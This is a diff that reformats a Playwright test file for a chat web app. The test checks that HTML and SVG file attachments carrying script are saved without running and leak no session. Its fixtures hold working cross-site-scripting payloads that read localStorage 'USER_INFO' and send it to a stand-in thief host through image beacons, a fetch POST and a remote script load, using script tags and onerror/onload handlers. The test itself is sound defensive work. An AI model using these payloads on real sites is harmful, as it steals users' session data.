@@ -12,21 +12,43 @@ const STEAL = `localStorage.setItem('stolen', '1');
   new Image().src = '${THIEF}/img?t=' + encodeURIComponent(localStorage.getItem('USER_INFO'));
   fetch('${THIEF}/fetch', { method: 'POST', body: localStorage.getItem('USER_INFO') })`
 const DOCUMENTS = [
-  { name: '报价单.html', type: 'text/html; charset=utf-8',
-    body: `<!doctype html><p>报价单</p><script>${STEAL}</script><script src="${THIEF}/x.js"></script><img src=x onerror="${STEAL.replace(/"/g, '&quot;')}">` },
-  { name: '图纸.svg', type: 'image/svg+xml',
-    body: `<svg xmlns="http://www.w3.org/2000/svg" onload="${STEAL.replace(/"/g, '&quot;')}"><script>${STEAL}</script><text y="20">图纸</text></svg>` },
+  {
+    name: '报价单.html',
+    type: 'text/html; charset=utf-8',
+    body: `<!doctype html><p>报价单</p><script>${STEAL}</script><script src="${THIEF}/x.js"></script><img src=x onerror="${STEAL.replace(/"/g, '&quot;')}">`,
+  },
+  {
+    name: '图纸.svg',
+    type: 'image/svg+xml',
+    body: `<svg xmlns="http://www.w3.org/2000/svg" onload="${STEAL.replace(/"/g, '&quot;')}"><script>${STEAL}</script><text y="20">图纸</text></svg>`,
+  },
 ]
 
-const fileMessage = (to: string, name: string, url: string) => ['sendMessage', { message: {
-  type: 'TIMCustomElem', to, conversationType: 'C2C', priority: 'Normal', atUserList: [],
-  payload: { data: 'file', description: '[文件]', extension: JSON.stringify({ name, size: 2048, url }) },
-} }] as [string, Record<string, unknown>]
+const fileMessage = (to: string, name: string, url: string) =>
+  [
+    'sendMessage',
+    {
+      message: {
+        type: 'TIMCustomElem',
+        to,
+        conversationType: 'C2C',
+        priority: 'Normal',
+        atUserList: [],
+        payload: { data: 'file', description: '[文件]', extension: JSON.stringify({ name, size: 2048, url }) },
+      },
+    },
+  ] as [string, Record<string, unknown>]
 
-test('a document whose address serves a page or a drawing with script is saved, runs nothing and sends no session away', async ({ browser, request }) => {
+test('a document whose address serves a page or a drawing with script is saved, runs nothing and sends no session away', async ({
+  browser,
+  request,
+}) => {
   const sender: User = await register(request, '可疑发件人')
   const receiver: User = await register(request, '收件人')
-  await chat(sender, DOCUMENTS.map((d, i) => fileMessage(receiver.im_user, d.name, `${DOCS}/d${i}`)))
+  await chat(
+    sender,
+    DOCUMENTS.map((d, i) => fileMessage(receiver.im_user, d.name, `${DOCS}/d${i}`)),
+  )
 
   const ctx = await browser.newContext({ acceptDownloads: true })
   const foreign: Request[] = []
@@ -71,7 +93,8 @@ test('a Chinese text document opens readable, whatever the server says of its ch
   await chat(sender, [fileMessage(receiver.im_user, '清单.txt', `${DOCS}/notes.txt`)])
   const ctx = await browser.newContext()
   await ctx.route(`${DOCS}/**`, (route) =>
-    route.fulfill({ contentType: 'text/plain', body: Buffer.from(notes), headers: { 'access-control-allow-origin': '*' } }))
+    route.fulfill({ contentType: 'text/plain', body: Buffer.from(notes), headers: { 'access-control-allow-origin': '*' } }),
+  )
   const page = await openHome(ctx, receiver)
   await expect(async () => {
     await rowOf(page, '发件人').first().tap()
